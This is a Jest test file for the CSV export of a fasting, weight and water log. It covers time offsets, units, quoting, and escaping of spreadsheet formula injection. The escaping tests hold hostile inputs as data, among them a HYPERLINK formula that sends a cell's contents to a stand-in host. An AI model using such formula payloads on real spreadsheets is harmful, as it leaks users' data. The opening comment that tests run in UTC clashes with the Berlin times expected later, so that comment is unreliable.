import { fastHistoryCsv, offsetText, logsCsv } from './csv';

// Jest runs in UTC: the local times below are built from local parts, their offset is +00:00

describe('tables for spreadsheets', () => {
  test('logs: one row an entry in time order, ISO local times, units in a column', () => {
    // Both logs hold 08:05:09 on 7 March: the sort sees equal keys, and the weight row stays first
    // because it was pushed first.
    const weight = { '2026-03-07': { '08:05:09': 60.5 }, '2026-03-08': { '07:00:00': 60 } };
    const water = { '2026-03-07': { '08:05:09': 250, '12:00:00': 500 } };
    expect(logsCsv(weight, water, 'lb')).toBe(
      [
        'time,measure,value,unit',
        '2026-03-07T08:05:09,weight,60.5,lb',
        '2026-03-07T08:05:09,water_day_total,250,ml',
        '2026-03-07T12:00:00,water_day_total,500,ml',
        '2026-03-08T07:00:00,weight,60,lb',
        '',
      ].join('\r\n'),
    );
  });

  test('fasts: plan, start and end with their offset, hours, reached, how it ended, its note', () => {
    const kept = { fastingHours: 16, mealHours: 8 };
    const start = new Date(2026, 2, 28, 20, 0).getTime();
    const fasts = [
      {
        ...kept,
        plan: '16-8',
        start,
        end: start + 16 * 3_600_000,
        reached: true,
        ended: 'completed',
      },
      {
        ...kept,
        plan: 'a "long", one',
        start,
        end: start + 5_400_000,
        reached: false,
        ended: 'early',
        note: { feeling: 2, text: '=tired, "cold"' },
      },
    ] as const;
    expect(fastHistoryCsv(fasts).split('\r\n')).toEqual([
      'plan,start,end,hours,reached,ended,feeling,note',
      // Europe/Berlin, the tests' zone: the first fast runs into summer time
      '16-8,2026-03-28T20:00:00+01:00,2026-03-29T13:00:00+02:00,16,true,completed,,',
      // a note is text a spreadsheet must not run as a formula
      `"a ""long"", one",2026-03-28T20:00:00+01:00,2026-03-28T21:30:00+01:00,1.5,false,early,2,"'=tired, ""cold"""`,
      '',
    ]);
    expect(fastHistoryCsv([])).toBe('plan,start,end,hours,reached,ended,feeling,note\r\n');
  });

  // The sign is taken before dividing: -330 becomes 330, then 5 hours and 30 minutes, where
  // flooring -5.5 would give -6.
  test.each([
    [0, '+00:00'],
    [60, '+01:00'],
    [120, '+02:00'],
    [345, '+05:45'],
    [-330, '-05:30'],
    [-600, '-10:00'],
  ])('an offset of %p minutes east is written %p', (minutes, text) => {
    expect(offsetText(minutes)).toBe(text);
  });
});

test('weights carry the unit each was entered in', () => {
  const weight = { '2026-03-01': { '08:00:00': 150 }, '2026-03-02': { '08:00:00': 68 } };
  // One unit per time, in the order of `times`, since rows pick theirs by index. The 'lb' expected
  // below shows that this answer wins over the 'kg' argument.
  const unitsOf = (day: string, times: readonly string[]) =>
    times.map(() => (day < '2026-03-02' ? 'lb' : 'kg'));
  expect(logsCsv(weight, {}, 'kg', unitsOf).split('\r\n')).toEqual([
    'time,measure,value,unit',
    '2026-03-01T08:00:00,weight,150,lb',
    '2026-03-02T08:00:00,weight,68,kg',
    '',
  ]);
});

describe('a text cell a spreadsheet would run as a formula', () => {
  const start = new Date(2026, 2, 1, 20, 0).getTime();
  const named = (plan: string) => ({
    plan,
    start,
    end: start + 3_600_000,
    fastingHours: 16,
    mealHours: 8,
    reached: false,
    ended: 'early' as const,
  });
  const rest = ',2026-03-01T20:00:00+01:00,2026-03-01T21:00:00+01:00,1,false,early,,';
  const row = (plan: string) => fastHistoryCsv([named(plan)]).split('\r\n')[1];

  test.each([
    [
      '=HYPERLINK("http://x.example/?a="&A1,"Open")',
      `"'=HYPERLINK(""http://x.example/?a=""&A1,""Open"")"`,
    ],
    ['+1+cmd', "'+1+cmd"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    // only the first character counts
    ['16-8', '16-8'],
    ['a=b', 'a=b'],
  ])('%j is written %j', (plan, cell) => {
    expect(row(plan)).toBe(cell + rest);
  });

  test('numbers the table writes itself stay numbers, a negative one too', () => {
    const backwards = { ...named('16-8'), end: start - 5_400_000 };
    expect(fastHistoryCsv([backwards]).split('\r\n')[1]).toBe(
      '16-8,2026-03-01T20:00:00+01:00,2026-03-01T18:30:00+01:00,-1.5,false,early,,',
    );
    expect(logsCsv({}, { '2026-03-01': { '08:00:00': -250 } }, 'kg').split('\r\n')[1]).toBe(
      '2026-03-01T08:00:00,water_day_total,-250,ml',
    );
  });
});
